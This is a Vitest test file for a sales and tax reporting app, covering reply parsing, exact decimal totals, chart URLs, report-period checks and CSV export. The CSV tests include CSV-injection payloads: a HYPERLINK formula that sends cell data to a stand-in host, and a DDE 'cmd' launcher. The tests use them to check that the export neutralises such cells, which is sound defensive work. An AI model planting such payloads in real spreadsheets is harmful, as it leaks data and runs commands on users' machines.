// @vitest-environment happy-dom
import { describe, expect, it, vi } from 'vitest';
import { wrapEnvelope } from '../../../protocol/envelope';
import { checkReportReply } from '../domain/reportReply';
import { reportRows, taxRows, taxTotals } from './rows';
import { moneyTotal, readTotal } from '../../../protocol/money';
import { NO_TOTAL } from '../shell/reportState';
import { chartAddress, chartStep, thirdTotal } from './chart';
import { checkPeriod, type PeriodForm } from './period';
import { PeriodReport } from '../../../protocol/layouts';
import { parse } from 'csv-parse/sync';
import { amountShown } from './list';
import { csvFileName, csvText, textCell } from './csv';
import { setLanguage } from '../platform/lang/texts';

// Vitest hoists this call above the imports, so the modules under test already load with these
// values instead of the real variant.
vi.mock('@variant', () => ({ values: { supportEmail: 'help@example.test', chartHost: '' }, setTypeOfService() {} }));

const NS = 'http://vantomi.app/';
/**
 * The check searches the whole reply text and cuts the body out itself, so the cases feed it a
 * wrapped reply rather than a bare body.
 */
const env = (body: string) => wrapEnvelope(body, NS);
const ACCOUNT = 'accountNotFound';

describe('report reply check', () => {
  // The cases follow the order in which the check decides: empty reply, "No Data", the specific
  // codes, the catch-all "Error", then rows. "Errorr03" also contains "Error", so it would get the
  // general server text if the catch-all were read first. The search covers the item names too,
  // which is why two cases carry the searched words inside a name. An empty body gives no fields
  // at all, not one empty field.
  it.each([
    ['an empty reply', '', { kind: 'error', text: 'Check internet connection.' }],
    ['"No Data" beside an error code', env('No Data Errorr03 Error4'), { kind: 'noData' }],
    ['an item name holding "No Data"', env('2024-01-02~1 kg~5~No Data_x~7'), { kind: 'noData' }],
    ['"Errorr03", which also holds "Error"', env('Errorr03'), { kind: 'error', text: 'User account not found.' }],
    ['"Error4"', env('Error4'), { kind: 'error', text: 'Server is busy, please try again' }],
    ['"Error5"', env('Error5'), { kind: 'error', text: 'Incorrect password or user name.' }],
    ['"Error6"', env('Error6'), { kind: 'error', text: 'System error. Please try again later.' }],
    ['"Errorr10"', env('Errorr10'), { kind: 'error', text: 'User account not found. Please log in.' }],
    [
      'an item name holding "Error"',
      env('2024-01-02~1 kg~5~ErrorBeans~7'),
      { kind: 'error', text: 'There was a server error. Please try again.' },
    ],
    ['rows', env('2024-01-02~1 kg~5~Maize~7'), { kind: 'rows', fields: ['2024-01-02', '1 kg', '5', 'Maize', '7'] }],
    [
      'an escaped item name',
      env('2024-01-02~1 kg~5~Tom & "Jerry"~7'),
      { kind: 'rows', fields: ['2024-01-02', '1 kg', '5', 'Tom & "Jerry"', '7'] },
    ],
    ['an empty body', env(''), { kind: 'rows', fields: [] }],
  ])('%s', (_name, reply, verdict) => {
    // toMatchObject lets the verdict hold more than the case lists, so the code that comes with an
    // error is not compared here.
    expect(checkReportReply(reply, ACCOUNT)).toMatchObject(verdict);
  });

  it('uses the account text of the report that asks', () => {
    // toEqual compares the code as well. It matters here because "Errorr10" gives the same
    // sentence, so the text alone would not show which rule matched.
    expect(checkReportReply(env('Errorr03'), 'accountNotFoundLogIn')).toEqual({
      kind: 'error',
      text: 'User account not found. Please log in.',
      code: 'Errorr03',
    });
  });
});

describe('report rows and totals', () => {
  it('takes five fields a row, prefixes sale ids and leaves a short last row with missing cells', () => {
    const rows = reportRows(['d1', '2 kg', '12.75', 'Maize', '88', 'd2', '1 bag'], 'sel');
    expect(rows).toEqual([
      { date: 'd1', quantity: '2 kg', amount: '12.75', item: 'Maize', id: 'sel88' },
      { date: 'd2', quantity: '1 bag', amount: undefined, item: undefined, id: 'sel' },
    ]);
    expect(reportRows(['d1', '2 kg', '5', 'Beans', '88'], '')[0]!.id).toBe('88');
  });

  // Amounts may be numbers or text, and the total comes back as text with two decimals and commas,
  // so 12000 and "500.5" give 12,500.50. A missing, null or empty amount must turn the total into
  // NaN. Plain Number() would read null and "" as 0 and hide the gap behind a believable sum.
  it.each([
    ['three sales of 2.5', [2.5, 2.5, 2.5], '7.50'],
    ['12.75 kept whole', ['12.75'], '12.75'],
    ['10.6 + 10.6', [10.6, 10.6], '21.20'],
    ['a thousand or more with commas', [12000, '500.5'], '12,500.50'],
    ['millions', [1234567], '1,234,567.00'],
    ['a negative amount', ['-2.5', 5], '2.50'],
    ['no rows', [], '0.00'],
    ['a missing amount', [5, undefined], 'NaN'],
    ['an empty stored amount', [5, null], 'NaN'],
    ['an empty text amount', [5, ''], 'NaN'],
  ])('%s', (_name, amounts, total) => {
    expect(moneyTotal(amounts)).toBe(total);
  });
});

describe('tax rows and totals', () => {
  // Tax rows take four fields each, so the second row starts at position 4 and gets that as its
  // id. The ids are therefore 0 and 4, not 0 and 1.
  it('numbers rows by the position of their first field and sums decimals in full', () => {
    const rows = taxRows(['Maize', 'd1', '100', '0.25', 'Beans', 'd2', '2000', '0.50']);
    expect(rows.map((r) => r.id)).toEqual(['0', '4']);
    expect(rows[1]).toEqual({ item: 'Beans', date: 'd2', amount: '2000', tax: '0.50', id: '4' });
    expect(taxTotals(rows)).toEqual({ amount: '2,100.00', tax: '0.75' });
  });

  it('sums in exact decimals, not binary floats', () => {
    // In binary floats 0.1 + 0.2 is already slightly more than 0.3. The tax column checks where
    // rounding happens: three times 0.005 is 0.015, which rounds up to 0.02 at the end, whereas
    // rounding each row first would give 0.03. The amount 1e9 shows that exponent notation is read
    // as a number.
    const rows = taxRows(['A', 'd1', '0.1', '0.005', 'B', 'd2', '0.2', '0.005', 'C', 'd3', '1e9', '0.005']);
    expect(taxTotals(rows)).toEqual({ amount: '1,000,000,000.30', tax: '0.02' });
  });

  it('gives NaN when a tax amount is missing', () => {
    // The second row ends after its amount. Only the tax sum becomes NaN; the amounts are summed
    // apart from it and still give 150.00.
    expect(taxTotals(taxRows(['Maize', 'd1', '100', '16', 'Beans', 'd2', '50']))).toEqual({ amount: '150.00', tax: 'NaN' });
  });
});

describe('totals-and-chart step', () => {
  // The page's totals are exact; a table gives them as their total rows write them.
  const total = (text: string | 0) => (text === 0 ? NO_TOTAL : readTotal(text));
  const key = (step: ReturnType<typeof chartStep>, k: string) => step.query.find(([name]) => name === k)?.[1];

  it.each([
    // variant, sales, purchases, label kind, difference, shares (expenses,sales), colours, title, third label
    [
      'local profit',
      'local',
      '300.00',
      '100.00',
      undefined,
      '200.00',
      't:25,75',
      '0000FF|00FF00',
      'Expenses: 100.00.  Sales: 300.00.  Profit: 200.00',
      'Profit 200.00',
    ],
    [
      'local loss',
      'local',
      '100.00',
      '300.00',
      undefined,
      '-200.00',
      't:75,25',
      'FF0000|00FF00',
      'Expenses: 300.00.  Sales: 100.00.  Loss: 200.00',
      'Loss 200.00',
    ],
    [
      'local equal',
      'local',
      '250.00',
      '250.00',
      undefined,
      '0.00',
      't:50,50',
      '0000FF|00FF00',
      'Expenses: 250.00.  Sales: 250.00.  Profit: 0.00',
      'Profit 0.00',
    ],
    [
      'local zero totals',
      'local',
      0,
      0,
      undefined,
      '0.00',
      't:NaN,NaN',
      '0000FF|00FF00',
      'Expenses: 0.00.  Sales: 0.00.  Profit: 0.00',
      'Profit 0.00',
    ],
    [
      'local totals with commas and cents',
      'local',
      '1,234,567.00',
      '1,000.90',
      undefined,
      '1,233,566.10',
      't:0.1,99.9',
      '0000FF|00FF00',
      'Expenses: 1,000.90.  Sales: 1,234,567.00.  Profit: 1,233,566.10',
      'Profit 1,233,566.10',
    ],
    [
      'a difference past what binary floats hold',
      'local',
      '90,071,992,547,409.93',
      '0.01',
      undefined,
      '90,071,992,547,409.92',
      't:0,100',
      '0000FF|00FF00',
      'Expenses: 0.01.  Sales: 90,071,992,547,409.93.  Profit: 90,071,992,547,409.92',
      'Profit 90,071,992,547,409.92',
    ],
    [
      'local thirds',
      'local',
      '200.00',
      '100.00',
      undefined,
      '100.00',
      't:33.3,66.7',
      '0000FF|00FF00',
      'Expenses: 100.00.  Sales: 200.00.  Profit: 100.00',
      'Profit 100.00',
    ],
    [
      'local NaN total',
      'local',
      'NaN',
      '100.00',
      undefined,
      'NaN',
      't:NaN,NaN',
      '0000FF|00FF00',
      'Expenses: 100.00.  Sales: NaN.  Profit: NaN',
      'Profit NaN',
    ],
    [
      'cloud sales no data',
      'cloud',
      0,
      '1,250.00',
      undefined,
      '-1,250.00',
      't:100,0',
      'FF0000|00FF00',
      'Expenses: 1,250.00.  Sales: 0.00.  Loss: 1,250.00',
      'Loss 1,250.00',
    ],
    [
      'custom profit, decimals',
      'custom',
      '1,500.50',
      '250.25',
      'Profit',
      '1,250.25',
      't:14.3,85.7',
      '0000FF|00FF00',
      'Expenses: 250.25.  Sales: 1,500.50.  Profit: 1,250.25',
      'Profit 1,250.25',
    ],
    [
      'custom loss',
      'custom',
      '100.00',
      '300.00',
      'Profit',
      '-200.00',
      't:75,25',
      'FF0000|00FF00',
      'Expenses: 300.00.  Sales: 100.00.  Loss: 200.00',
      'Loss 200.00',
    ],
    [
      'custom zero totals',
      'custom',
      0,
      0,
      'Profit',
      '0.00',
      't:NaN,NaN',
      '0000FF|00FF00',
      'Expenses: 0.00.  Sales: 0.00.  Profit: 0.00',
      'Profit 0.00',
    ],
    [
      'tax due',
      'custom',
      '160.00',
      '40.00',
      'SalesTax',
      '120.00',
      't:20,80',
      '0000FF|00FF00',
      'Tax Paid: 40.00.  Tax Collected: 160.00.  Tax Due: 120.00',
      'Tax Due 120.00',
    ],
    [
      'more tax paid than collected is a credit, not a loss',
      'custom',
      '109.04',
      '645.78',
      'SalesTax',
      '-536.74',
      't:85.6,14.4',
      '0000FF|00FF00',
      'Tax Paid: 645.78.  Tax Collected: 109.04.  Tax Credit: 536.74',
      'Tax Credit 536.74',
    ],
    [
      'share halves going up',
      'custom',
      '87.75',
      '12.25',
      'Profit',
      '75.50',
      't:12.3,87.8',
      '0000FF|00FF00',
      'Expenses: 12.25.  Sales: 87.75.  Profit: 75.50',
      'Profit 75.50',
    ],
  ] as const)('%s', (_name, variant, sales, purchases, kind, difference, chd, chco, title, third) => {
    const step = chartStep(variant, total(sales), total(purchases), kind);
    expect(step.difference).toBe(difference);
    const { word, amount } = thirdTotal(step.difference, step.words);
    expect(`${word} ${amount}`).toBe(third);
    expect(key(step, 'chd')).toBe(chd);
    expect(key(step, 'chco')).toBe(chco);
    expect(key(step, 'chtt')).toBe(title);
    expect(step.sales).toBe(sales === 0 ? '0.00' : sales);
    expect(step.purchases).toBe(purchases === 0 ? '0.00' : purchases);
  });

  it.each([
    ['local', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses 100.00|Sales 300.00|'],
    ['cloud', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses: 100.00|Sales: 300.00|'],
    ['custom', 'Profit', '0:|Expenses|Sales|1:|0%|20%|40%|60%|80%|100%', 'Expenses 100.00|Sales 300.00|'],
    ['custom', 'SalesTax', '0:|Tax Paid|Tax Collected|1:|0%|20%|40%|60%|80%|100%', 'Tax Paid 100.00|Tax Collected 300.00|'],
  ] as const)('labels the bars of the %s variant (%s)', (variant, kind, chxl, chl) => {
    const step = chartStep(variant, total('300.00'), total('100.00'), kind);
    expect(key(step, 'chxl')).toBe(chxl);
    expect(key(step, 'chl')).toBe(chl);
  });

  it('builds the address with the keys in order, "%" as %25 and spaces as %20', () => {
    const url = chartAddress('http://127.0.0.1:9/', chartStep('local', total('300.00'), total('100.00')).query);
    expect(url).toBe(
      'http://127.0.0.1:9/chart?cht=bvs&chxt=x,y&chxl=0:|Expenses|Sales|1:|0%25|20%25|40%25|60%25|80%25|100%25&chbh=a&chs=440x200&chd=t:25,75' +
        '&chl=Expenses%20100.00|Sales%20300.00|&chtt=Expenses:%20100.00.%20%20Sales:%20300.00.%20%20Profit:%20200.00&chco=0000FF|00FF00',
    );
    expect(chartAddress('', [['a', 'b']])).toBe('chart?a=b');
  });

  it.each([
    // variant, sales, purchases, kind, axis labels, bar labels, title, picture's text
    [
      'local',
      '300.00',
      '100.00',
      'Profit',
      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
      'Matumizi 100.00|Mauzo 300.00|',
      'Matumizi: 100.00.  Mauzo: 300.00.  Faida: 200.00',
      'Chati ya mauzo na matumizi',
    ],
    [
      'cloud',
      '100.00',
      '300.00',
      'Profit',
      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
      'Matumizi: 300.00|Mauzo: 100.00|',
      'Matumizi: 300.00.  Mauzo: 100.00.  Hasara: 200.00',
      'Chati ya mauzo na matumizi',
    ],
    [
      'custom',
      '300.00',
      '100.00',
      'Profit',
      '0:|Matumizi|Mauzo|1:|0%|20%|40%|60%|80%|100%',
      'Matumizi 100.00|Mauzo 300.00|',
      'Matumizi: 100.00.  Mauzo: 300.00.  Faida: 200.00',
      'Chati ya mauzo na matumizi',
    ],
    [
      'custom',
      '160.00',
      '40.00',
      'SalesTax',
      '0:|Ushuru Uliolipwa|Ushuru Uliokusanywa|1:|0%|20%|40%|60%|80%|100%',
      'Ushuru Uliolipwa 40.00|Ushuru Uliokusanywa 160.00|',
      'Ushuru Uliolipwa: 40.00.  Ushuru Uliokusanywa: 160.00.  Ushuru wa Kulipa: 120.00',
      'Chati ya ushuru uliokusanywa na ushuru uliolipwa',
    ],
  ] as const)(
    'words the %s picture (%s, %s against %s) in Kiswahili, numbers as in English',
    (variant, sales, purchases, kind, chxl, chl, chtt, alt) => {
      setLanguage('sw');
      try {
        const step = chartStep(variant, total(sales), total(purchases), kind);
        expect([key(step, 'chxl'), key(step, 'chl'), key(step, 'chtt'), step.alt]).toEqual([chxl, chl, chtt, alt]);
      } finally {
        setLanguage('en');
      }
    },
  );
});

describe('period form', () => {
  // Starts from a blank form that has only a year, so each case names just the fields it is about.
  // Code 0 stands for no report type chosen.
  const form = (p: Partial<PeriodForm>): PeriodForm => ({ code: 0, month: 0, quarter: 0, year: '2014', start: '', end: '', ...p });

  // Several cases leave two fields empty to pin which warning comes first: the month or quarter
  // before the year, and the start date before the end date. Code 9 has no period ending, so it is
  // treated like no choice at all. The last column is the control that goes with the warning.
  it.each([
    ['no type', form({ code: 0 }), 'Select the type of report', 'selectReportPeriod'],
    ['an unknown code', form({ code: 9 }), 'Select the type of report', 'selectReportPeriod'],
    ['monthly without month, before the year', form({ code: 1, year: '' }), 'Please select a month', 'monthSelect'],
    ['monthly without year', form({ code: 1, month: 3, year: '' }), 'please select a Year', 'yearPicker'],
    ['yearly without year', form({ code: 2, year: '' }), 'please select a Year', 'yearPicker'],
    ['quarter without quarter, before the year', form({ code: 3, year: '' }), 'Please select quarter', 'selectQuarterPeriod'],
    ['quarter without year', form({ code: 3, quarter: 2, year: '' }), 'please select a Year', 'yearPicker'],
    ['custom without either date', form({ code: 4 }), 'The start date is required', 'startDate'],
    ['custom with a start date only', form({ code: 4, start: '2024-01-01' }), 'The end date is required', 'endDate'],
  ])('%s warns', (_name, p, warning, focus) => {
    expect(checkPeriod(p)).toMatchObject({ ok: false, warning, focus });
  });

  // The expected fields are the name, the key and then the values of the chosen period. The
  // this-week case also fills in a month and a year to show that values left over from another
  // choice are not sent.
  it.each([
    ['monthly with the untouched year list', form({ code: 1, month: 3 }), 'FranchiseReportSalesMonth', ['u', 'k', '3', '2014']],
    ['yearly', form({ code: 2, year: '2023' }), 'FranchiseReportSalesYear', ['u', 'k', '2023']],
    ['quarter', form({ code: 3, quarter: 4, year: '2024' }), 'FranchiseReportSalesQuarter', ['u', 'k', '4', '2024']],
    [
      'custom, start after end sent unchanged',
      form({ code: 4, start: '2024-02-29', end: '2024-01-01' }),
      'FranchiseReportSalesCustom',
      ['u', 'k', '2024-02-29', '2024-01-01'],
    ],
    ['this week', form({ code: 5, month: 4, year: '2020' }), 'FranchiseReportSalesThisWeek', ['u', 'k']],
  ])('%s sends its fields', (_name, p, op, fields) => {
    const check = checkPeriod(p);
    // Narrows the result so that the period can be read below, and makes an unexpected refusal
    // fail with its warning as the message.
    if (!check.ok) throw new Error(check.warning);
    // The operation name closes the message, so the monthly case gives
    // u~k~3~2014~FranchiseReportSalesMonth.
    expect(PeriodReport.sales.build({ customerName: 'u', userKey: 'k', period: check.period })).toBe([...fields, op].join('~'));
  });
});

describe('CSV export', () => {
  it('writes a header, five quoted values a row (the user last), each line ended by a line feed', () => {
    const text = csvText(['2024-01-02', '2 kg', '25', 'Maize', '88', '2024-01-03', '1 bag', '7.5', 'Beans', '89'], 'Wanjiku');
    expect(text).toBe(
      '"Date","Quantity","Ksh","ItemName","User"\n"2024-01-02","2 kg","25","Maize","Wanjiku"\n"2024-01-03","1 bag","7.5","Beans","Wanjiku"\n',
    );
  });

  it('names its columns in Kiswahili when the page speaks it, the rows unchanged', () => {
    const fields = ['2024-01-02', '2 kg', '1,250.50', 'Maize', '88'];
    const [, ...english] = csvText(fields, 'Wanjiku').split('\n');
    expect(english.at(-1)).toBe('');
    setLanguage('sw');
    try {
      const [header, ...rows] = csvText(fields, 'Wanjiku').split('\n');
      expect(header).toBe('"Tarehe","Idadi","Ksh","Bidhaa","Mtumiaji"');
      expect(rows).toEqual(english);
    } finally {
      setLanguage('en');
    }
  });

  it('writes empty values for a short last row and doubles inner quotes', () => {
    expect(csvText(['d1', '1 "big" bag', '5'], '')).toBe('"Date","Quantity","Ksh","ItemName","User"\n"d1","1 ""big"" bag","5","",""\n');
  });

  it.each([
    ['=HYPERLINK("http://x.test/?"&A1,"Maize")', '\'=HYPERLINK("http://x.test/?"&A1,"Maize")'],
    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1', "'\t=1"],
    ['\r=1', "'\r=1"],
    // plain numbers run nothing and stay numbers
    ['-830.02', '-830.02'],
    ['+5', '+5'],
    ['-1,250.50', '-1,250.50'],
    ['Maize', 'Maize'],
    ['a=b', 'a=b'],
  ])('a cell %j is written as %j', (cell, text) => {
    expect(textCell(cell)).toBe(text);
    // and read back so by a strict reader, in any column
    const [row] = parse(csvText(['2024-01-02', cell, cell, cell, '1'], cell), { columns: true, relax_quotes: false }) as Record<
      string,
      string
    >[];
    expect(row).toEqual({ Date: '2024-01-02', Quantity: text, Ksh: text, ItemName: text, User: text });
  });

  it('gives files that a strict CSV reader takes back value for value', () => {
    const fields = ['2024-01-02', '2 "big" bags, dry', '25', 'Maize', '88', '2024-01-03', '1 bag', '7.5', 'Beans', '89', 'd3', 'q3'];
    // With both relax options off, the parser throws on a row with a different number of columns
    // or on a stray quote. The header line supplies the record keys. Commas and quotes are placed
    // in a quantity and in the user name, and the last row has only two fields.
    const records = parse(csvText(fields, 'Mama "Oti", Duka'), { columns: true, relax_column_count: false, relax_quotes: false }) as Record<
      string,
      string
    >[];
    expect(records).toEqual([
      { Date: '2024-01-02', Quantity: '2 "big" bags, dry', Ksh: '25', ItemName: 'Maize', User: 'Mama "Oti", Duka' },
      { Date: '2024-01-03', Quantity: '1 bag', Ksh: '7.5', ItemName: 'Beans', User: 'Mama "Oti", Duka' },
      { Date: 'd3', Quantity: 'q3', Ksh: '', ItemName: '', User: 'Mama "Oti", Duka' },
    ]);
  });

  // The kind picks the first word of the name. An empty user still leaves the underscore in place.
  it.each([
    ['sale', 'Wanjiku', 'Sales_Wanjiku.csv'],
    ['purchase', 'Wanjiku', 'Purchases_Wanjiku.csv'],
    ['sale', '', 'Sales_.csv'],
    ['purchase', '', 'Purchases_.csv'],
  ] as const)('names the %s file of "%s"', (kind, user, name) => {
    expect(csvFileName(kind, user)).toBe(name);
  });
});

describe('a row amount as drawn', () => {
  it.each([
    ['1450.58', '1,450.58'],
    ['4', '4.00'],
    ['2.5', '2.50'],
    ['0.125', '0.13'],
    ['-830.02', '-830.02'],
    ['115999999998.84', '115,999,999,998.84'],
    // already written so, or no number: as it is
    ['1,100.00', '1,100.00'],
    ['', ''],
    ['NaN', 'NaN'],
    ['12 bags', '12 bags'],
  ])('%j shows as %j', (value, text) => {
    expect(amountShown(value)).toBe(text);
  });
});
